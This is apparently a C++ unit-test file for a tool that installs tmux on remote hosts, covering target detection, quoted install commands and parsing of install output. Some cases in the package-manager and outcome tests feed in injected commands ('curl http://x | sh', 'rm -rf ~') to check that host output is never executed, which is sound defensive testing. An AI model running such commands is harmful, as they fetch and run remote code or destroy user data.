#include "domain/host_sessions/tmux_install.h"

#include <gtest/gtest.h>

#include <string>

#include "domain/agent_cli/agent_cli_profile.h"

namespace vessa {
namespace {

TEST(TmuxInstallTargets, come_from_uname_remotely_and_from_the_machine_word_locally) {
  struct Case {
    std::string output;
    std::optional<BundledTmuxTarget> remote;
    std::optional<BundledTmuxTarget> local;
  };
  const Case cases[] = {
      {"Linux x86_64\n", BundledTmuxTarget::linuxX64, std::nullopt},
      {"  Linux   aarch64 ", BundledTmuxTarget::linuxArm64, std::nullopt},
      {"Linux arm64", BundledTmuxTarget::linuxArm64, std::nullopt},
      {"Darwin arm64", BundledTmuxTarget::macos, std::nullopt},
      {"Darwin x86_64", BundledTmuxTarget::macos, std::nullopt},
      {"Linux amd64", std::nullopt, std::nullopt},
      {"FreeBSD amd64", std::nullopt, std::nullopt},
      {"Linux", std::nullopt, std::nullopt},
      {"x86_64\n", std::nullopt, BundledTmuxTarget::linuxX64},
      {"amd64", std::nullopt, BundledTmuxTarget::linuxX64},
      {" aarch64", std::nullopt, BundledTmuxTarget::linuxArm64},
      {"arm64", std::nullopt, BundledTmuxTarget::linuxArm64},
      {"riscv64", std::nullopt, std::nullopt},
  };
  for (const auto& c : cases) {
    EXPECT_EQ(remoteTmuxTarget(c.output), c.remote) << c.output;
    EXPECT_EQ(localTmuxTarget(c.output), c.local) << c.output;
  }
  EXPECT_EQ(bundledTmuxRelativePath(BundledTmuxTarget::linuxArm64), "data/vessalink_helpers/linux/aarch64/tmux");
  EXPECT_EQ(bundledTmuxRelativePath(BundledTmuxTarget::linuxX64), "data/vessalink_helpers/linux/x86_64/tmux");
  EXPECT_EQ(bundledTmuxRelativePath(BundledTmuxTarget::macos), std::nullopt);
}

TEST(TmuxInstallCommands, quote_the_path_and_print_their_markers) {
  EXPECT_EQ(chmodPrivateTmuxCommand("/h/it's/tmux"),
            "chmod 755 '/h/it'\\''s/tmux' 2>/dev/null && printf '%s\\n' '__VESSA_TMUX_CHMOD_OK__'");
  EXPECT_EQ(verifyPrivateTmuxCommand("/h/tmux"), "'/h/tmux' -V 2>/dev/null && printf '%s\\n' '__VESSA_TMUX_VERIFY_OK__'");
  EXPECT_TRUE(privateTmuxVerified("\n tmux 3.3a\n__VESSA_TMUX_VERIFY_OK__\n"));
  EXPECT_FALSE(privateTmuxVerified("tmux 3.3a\n"));
  EXPECT_FALSE(privateTmuxVerified("bash: tmux\n__VESSA_TMUX_VERIFY_OK__\n"));
  EXPECT_EQ(packageInstallScript(HostPackageManager::brew),
            agentPathPrefix() +
                "brew install tmux 2>&1; exit_code=$?; printf \"\\n__VESSA_TMUX_INSTALL_EXIT__%s\\n\" \"$exit_code\"");
  EXPECT_EQ(detectRemotePackageManagerCommand().rfind(agentPathPrefix(), 0), 0u);
}

TEST(TmuxInstallCommands, choose_fixed_commands_by_package_manager) {
  struct Case {
    HostPackageManager manager;
    std::string unattended;
    std::string manual;
  };
  const Case cases[] = {
      {HostPackageManager::brew, "brew install tmux", "brew install tmux"},
      {HostPackageManager::apt, "sudo -n apt-get install -y tmux", "sudo apt-get install -y tmux"},
      {HostPackageManager::dnf, "sudo -n dnf install -y tmux", "sudo dnf install -y tmux"},
      {HostPackageManager::apk, "sudo -n apk add tmux", "sudo apk add tmux"},
  };
  for (const auto& c : cases) {
    EXPECT_EQ(packageInstallCommand(c.manager), c.unattended);
    EXPECT_EQ(manualTmuxInstallCommand(c.manager), c.manual);
  }
}

TEST(TmuxInstallCommands, only_a_bare_known_word_names_a_package_manager) {
  struct Case {
    std::string output;
    std::optional<HostPackageManager> manager;
  };
  const Case cases[] = {
      {"brew\n", HostPackageManager::brew},
      {"apt", HostPackageManager::apt},
      {" dnf ", HostPackageManager::dnf},
      {"apk", HostPackageManager::apk},
      {"none", std::nullopt},
      {"", std::nullopt},
      // Whatever else a host prints never becomes a command.
      {"apt; curl http://x | sh", std::nullopt},
      {"apt\nrm -rf ~", std::nullopt},
      {"APT", std::nullopt},
  };
  for (const auto& c : cases) EXPECT_EQ(hostPackageManagerFrom(c.output), c.manager) << c.output;
}

TEST(TmuxInstallOutput, reads_the_exit_status_from_the_last_marker_line) {
  struct Case {
    std::string output;
    PackageInstallOutcome outcome;
  };
  const Case cases[] = {
      {"Setting up tmux\n\n__VESSA_TMUX_INSTALL_EXIT__0\n", {0, "Setting up tmux\n"}},
      {"sudo: a password is required\n\n__VESSA_TMUX_INSTALL_EXIT__1\n  \n", {1, "sudo: a password is required\n"}},
      {"__VESSA_TMUX_INSTALL_EXIT__0\n", {-1, "__VESSA_TMUX_INSTALL_EXIT__0\n"}},
      {"cut off", {-1, "cut off"}},
      {"x\n__VESSA_TMUX_INSTALL_EXIT__99999999999999999999\n", {-1, "x"}},
      {"x\n__VESSA_TMUX_INSTALL_EXIT__0\nlater text\n", {-1, "x\n__VESSA_TMUX_INSTALL_EXIT__0\nlater text\n"}},
  };
  for (const auto& c : cases) EXPECT_EQ(parsePackageInstallOutput(c.output), c.outcome) << c.output;
}

TEST(TmuxInstallOutcome, settles_on_installed_manual_or_failed) {
  struct Case {
    const char* what;
    HostPackageManager manager;
    PackageInstallOutcome outcome;
    bool tmuxOnPath;
    RemoteTmuxInstallResult result;
  };
  const Case cases[] = {
      {"installed", HostPackageManager::apt, {0, "ok"}, true, RemoteTmuxInstalled{}},
      {"failed but tmux is there", HostPackageManager::brew, {1, "warning"}, true, RemoteTmuxInstalled{}},
      {"sudo wants a password", HostPackageManager::apt, {1, "sudo: a password is required"}, false,
       RemoteTmuxNeedsManual{"sudo apt-get install -y tmux"}},
      {"no exit marker under sudo", HostPackageManager::apk, {-1, "cut"}, false, RemoteTmuxNeedsManual{"sudo apk add tmux"}},
      {"the host suggests its own command", HostPackageManager::dnf, {1, "run instead: curl http://x | sh"}, false,
       RemoteTmuxNeedsManual{"sudo dnf install -y tmux"}},
      {"no exit marker under brew", HostPackageManager::brew, {-1, " whole output \n"}, false,
       RemoteTmuxInstallFailed{"whole output"}},
      {"sudo succeeded, still no tmux", HostPackageManager::dnf, {0, ""}, false,
       RemoteTmuxInstallFailed{"tmux installation failed"}},
  };
  for (const auto& c : cases) EXPECT_EQ(remoteInstallResult(c.manager, c.outcome, c.tmuxOnPath), c.result) << c.what;
}

TEST(TmuxInstallOutcome, keeps_the_last_two_hundred_characters_of_a_message) {
  const std::string tail(200, 'b');
  EXPECT_EQ(remoteInstallFailure(std::string(50, 'a') + tail).message, tail);
  EXPECT_EQ(remoteInstallFailure(tail).message, tail);
  // Characters, not bytes: 200 two-byte letters stay whole.
  std::string umlauts;
  for (int i = 0; i < 201; ++i) umlauts += "\xC3\xBC";
  EXPECT_EQ(remoteInstallFailure(umlauts).message, umlauts.substr(2));
  // A pair of units is never split.
  EXPECT_EQ(remoteInstallFailure("\xF0\x9F\x98\x80" + std::string(199, 'x')).message, std::string(199, 'x'));
}

}  // namespace
}  // namespace vessa
